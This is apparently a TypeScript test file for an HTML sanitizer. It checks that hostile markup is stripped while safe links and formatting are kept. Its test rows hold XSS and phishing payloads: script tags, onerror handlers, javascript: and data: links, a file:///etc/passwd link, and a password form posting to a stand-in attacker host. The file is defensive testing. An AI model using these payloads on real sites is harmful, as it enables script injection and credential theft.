/*
 * Feeds markup to the sanitizer and looks at what is left once it stands in a document. Importing
 * the purifier module installs the parser before the first case, so results come straight from it
 * instead of the provisional text given while it loads. The cases cover markup that must go, link
 * addresses that are dropped or kept, input that needs no parser, and the store of earlier
 * results.
 */
import { describe, expect, it } from 'vitest';
import { HtmlSanitizer } from 'lib/corlen/utils/HtmlSanitizer';
import 'lib/corlen/utils/HtmlPurifier';

/** What the markup gives once in a document: the part a viewer or a script could reach. */
const render = (html: string): HTMLElement => {
  const host = document.createElement('div');
  host.innerHTML = HtmlSanitizer.sanitize(html);
  return host;
};

describe('HtmlSanitizer: hostile outside HTML', () => {
  // Each row has a name, the markup and a selector list. The list matches when a single one of its
  // selectors does, so null means that none of them is left.
  it.each([
    [
      'a form that posts elsewhere',
      '<form action="https://evil.example/x"><input name="p" type="password"><button>Go</button></form>',
      'form, input, button',
    ],
    [
      'controls without a form',
      '<select><option>a</option></select><textarea>t</textarea><label>l</label><fieldset></fieldset>',
      'select, option, textarea, label, fieldset',
    ],
    [
      'a button that submits another form',
      '<button form="login" formaction="https://evil.example">Go</button>',
      'button, [formaction], [form]',
    ],
    [
      'knockout bindings',
      '<span data-bind="click: logout">x</span><div data-bind="html: secret"></div>',
      '[data-bind]',
    ],
    [
      'page-flow commands',
      '<a href="#/x" data-vexa-goto="logout">x</a><a href="https://a.example" data-system-link>y</a>',
      '[data-vexa-goto], [data-system-link]',
    ],
    [
      'script',
      '<script>alert(1)</script><img src="https://a.example/p.png" onerror="alert(1)">',
      'script, [onerror]',
    ],
    [
      'frames and plug-ins',
      '<iframe src="https://evil.example"></iframe><object data="x"></object><embed src="x">',
      'iframe, object, embed',
    ],
  ])('%s is removed', (_name, html, selector) => {
    expect(render(html).querySelector(selector)).toBeNull();
  });

  // Only the address goes. The text "x" must still be there, which tells a stripped link from one
  // removed with its content.
  it.each([
    ['javascript:', '<a href="javascript:alert(1)">x</a>'],
    ['javascript: with spaces and case', '<a href=" JaVaScRiPt:alert(1)">x</a>'],
    ['data:', '<a href="data:text/html,<script>alert(1)</script>">x</a>'],
    ['an app scheme', '<a href="kalto://logout">x</a>'],
    ['file:', '<a href="file:///etc/passwd">x</a>'],
    ['a relative path', '<a href="../page.html">x</a>'],
    ['javascript: in svg', '<svg><a xlink:href="javascript:alert(1)">x</a></svg>'],
  ])('a link to %s loses its address', (_name, html) => {
    const host = render(html);
    // The colon is escaped because a bare one would start a pseudo-class in a selector.
    expect(host.querySelector('[href], [xlink\\:href]')).toBeNull();
    expect(host.textContent).toBe('x');
  });

  it.each([
    ['https://www.example.com/terms'],
    ['http://www.example.com/'],
    ['mailto:info@example.com'],
    ['tel:+31201234567'],
    ['#/terms'],
  ])('a link to %s stays', (href) => {
    // The attribute is read as written; the href property would resolve "#/terms" against the page
    // address.
    expect(render(`<a class="terms" href="${href}">t</a>`).querySelector('a')?.getAttribute('href')).toBe(
      href,
    );
  });

  it('keeps the markup texts use', () => {
    const html =
      '<b>Bold</b> <em>em</em> <strong>s</strong><br><span class="c">c</span><p>p</p><img src="https://a.example/p.png" alt="p">';
    // The comparison is exact, so the markup is written the way a document serialises it.
    expect(HtmlSanitizer.sanitize(html)).toBe(html);
  });

  // Text without "<" or "&" comes back untouched. A value that is not a string gives "" without
  // being converted, so the toString of the object never supplies markup.
  it.each([
    ['plain text', 'Vote now', 'Vote now'],
    ['empty', '', ''],
    ['null', null, ''],
    ['a number', 42, ''],
    ['an object', { toString: () => '<form></form>' }, ''],
  ])('%s gives a safe string', (_name, input, expected) => {
    expect(HtmlSanitizer.sanitize(input)).toBe(expected);
  });

  it('gives a text shown again the same result, also after many other texts', () => {
    const hostile = '<b>x</b><img src="https://a.example/p.png" onerror="alert(1)">';
    const first = HtmlSanitizer.sanitize(hostile);
    expect(first).toBe('<b>x</b><img src="https://a.example/p.png">');
    // The store keeps 500 results and drops the oldest first. After 700 new texts only those from
    // 200 on are left, so the first text and number 3 are parsed again below and must give the
    // same result.
    for (let i = 0; i < 700; i++) {
      expect(HtmlSanitizer.sanitize(`<i>${i}</i><script>${i}</script>`)).toBe(`<i>${i}</i>`);
    }
    expect(HtmlSanitizer.sanitize(hostile)).toBe(first);
    expect(HtmlSanitizer.sanitize('<i>3</i><script>3</script>')).toBe('<i>3</i>');
  });
});
